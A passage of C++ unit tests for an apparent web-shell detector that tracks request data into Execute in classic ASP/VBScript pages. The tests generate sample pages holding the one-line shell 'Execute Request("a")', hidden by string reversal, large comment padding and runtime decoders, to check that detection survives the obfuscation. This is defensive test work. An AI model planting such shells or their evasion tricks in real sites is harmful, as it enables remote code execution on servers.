    // Used just in the failure message, since the entries share one test and would otherwise look
    // alike.
    const char* name;
    // A string and not a char, because one character may take two bytes, as with \xce\xd2.
    std::string filler;  // one character of the padding
    // The body of the page function D. It reads the parameter s, builds its result in r and must
    // finish with D = r, because the page adds a Replace on D straight after it.
    const char* decoder;
  };
  // The first two decoders read forwards and put each character in front; the third reads from the
  // last character to the first and appends. Either way the text comes out reversed, so one
  // reversed input suits all three. The third also looks up each character in k, which holds "#";
  // the input has no "#", so that branch is tested at each step but does not alter the text. Its
  // newline matters: a single-line If takes in what follows after a colon, so r = r & c has to
  // start a new line to run for each character.
  const Case cases[] = {
      {"prepend", "a", "For i = 1 To Len(s) : r = Mid(s, i, 1) & r : Next : D = r"},
      {"prepend double-byte", "\xce\xd2", "For i = 1 To Len(s) : r = Mid(s, i, 1) & r : Next : D = r"},
      {"append double-byte", "\xce\xd2",
       "For i = Len(s) To 1 Step -1 : c = Mid(s, i, 1) : If InStr(k, c) > 0 Then c = \"?\"\n r = r & c : Next : D = r"},
  };
  // Each entry goes through the same steps: write the code in readable order, reverse it into a
  // literal, wrap it in a page and expect kBlack.
  for (const Case& c : cases) {
    // Reversed: a comment line of padding, "~" for the line break, then Execute Request("a").
    std::string code = "'";
    // The padding follows the apostrophe, so once decoded it is one long comment. It makes the
    // input 40024 bytes for the single-byte filler and 80024 bytes for the double-byte one,
    // counting the apostrophe and the 23 bytes added next.
    for (int i = 0; i < 40000; ++i) code += c.filler;
    // The "~" becomes a line break in the page's Replace, which ends the comment; without it the
    // Execute would stay commented out. The quotes are doubled because this text ends up inside a
    // VBScript string literal, and a doubled quote still reads as doubled after reversal.
    code += "~Execute Request(\"\"a\"\")";
    std::string literal;
    // Reverses by character and not by byte, with i marking the end of the part still to be
    // copied. For an apostrophe, \xce\xd2 and "~", i goes 4, 3, 1, 0 and the result is "~",
    // \xce\xd2, apostrophe. A byte reversal would give \xd2\xce, which the page's Mid would not
    // turn back into the filler.
    for (size_t i = code.size(); i > 0;) {
      // The test for i >= 2 comes first because i is unsigned: at i = 1, i - 2 would wrap round to
      // a huge position and compare would throw. With the single-byte filler the pair does not
      // occur, so n stays 1.
      const size_t n = (i >= 2 && code.compare(i - 2, 2, "\xce\xd2") == 0) ? 2 : 1;
      literal += code.substr(i - n, n);
      i -= n;
    }
    // k is set at page level because the third decoder reads it from inside D. The request read
    // appears in the page merely as reversed text within p, so a scan of the page as written has
    // no readable Execute Request to find.
    const std::string page = "<%\nk = \"#\"\np = \"" + literal + "\"\nFunction D(s)\n" + c.decoder +
                             "\nD = Replace(D, \"~\", vbCrLf)\nEnd Function\nExecute D(p)\n%>";
    const flow::Finding f = flow::Analyze(flow::Language::kVbScript, page);
    // kBlack is possible just when the evaluator has carried the loop through to the end and then
    // looked at the decoded text. Running out of its limits should show up as a weaker verdict, as
    // the DecoderThatNeverEnds row expects kSuspicious for a loop that does not finish.
    EXPECT_EQ(f.strength, flow::Strength::kBlack) << c.name << ": " << f.rule;
  }
}

TEST(VbScriptFlowBounds, OneHugeStatementAndManyHelpers) {
  // A long single-line expression and many page helpers must not make the
  // analysis quadratic; the request still reaches Execute at the end.
  std::string page = "<%\nx = Request(\"a\")";
  // Adds about 769,000 characters to the assignment. The request is the first operand of the
  // chain, so its mark has to survive 60,000 further joins with call results before it reaches x.
  for (int i = 0; i < 60000; ++i) page += " & y.z(" + std::to_string(i) + ")";
  // Ends the long assignment, so that the first Sub starts a line of its own.
  page += "\n";
  for (int i = 0; i < 2000; ++i)
    page += "Sub W" + std::to_string(i) + "(p, c)\n q = Server.MapPath(p)\n Set f = fso.CreateTextFile(q)\n f.Write c\nEnd Sub\n";
  page += "Execute x\n%>";
  // The expected verdict comes from x alone. An analysis that gave up because of the size, or
  // forgot page variables while going through the helpers, would miss it.
  EXPECT_EQ(flow::Analyze(flow::Language::kVbScript, page).strength, flow::Strength::kBlack);
}

}  // namespace
}  // namespace qx::test

namespace qx::test {
namespace {

// A decoder call nested far deeper than any page: the evaluator gives up
// instead of running out of stack, and the page stays a decoded-code suspect.
TEST(VbScriptFlowDecoder, DeepNestingIsRefused) {
  // Wraps a short literal in 200,000 pairs of parentheses. The value is still "x", so the sole
  // difficulty is depth: a parser or evaluator that recursed once per parenthesis without a limit
  // would use up the stack.
  const std::string deep = std::string(200000, '(') + "\"x\"" + std::string(200000, ')');
  // Dec returns its argument unchanged and the page reads no request, so nothing here should
  // decode to code that runs request text. The second call, Dec("y"), sits after the nested part
  // in the same argument, so the evaluator meets the deep operand inside a larger expression and
  // not by itself.
  const std::string page = "<%\nFunction Dec(t)\n  Dec = t\nEnd Function\nExecute Dec(" + deep + " & Dec(\"y\"))\n%>";
  // Takes the language from the file name and the page, so the detection step also has to cope
  // with the deeply nested text.
  const auto language = flow::LanguageOf("a.asp", page);
  // Has to come before the dereference below, since reading an empty optional is undefined; a
  // failed ASSERT leaves the test at this point.
  ASSERT_TRUE(language.has_value());
  const flow::Finding f = flow::Analyze(*language, page);
  // Rules out kBlack and accepts either weaker strength. Getting this far is part of the check as
  // well, because a stack overflow would end the process before a verdict could be compared.
  EXPECT_NE(f.strength, flow::Strength::kBlack) << f.rule;
}

}  // namespace
}  // namespace qx::test
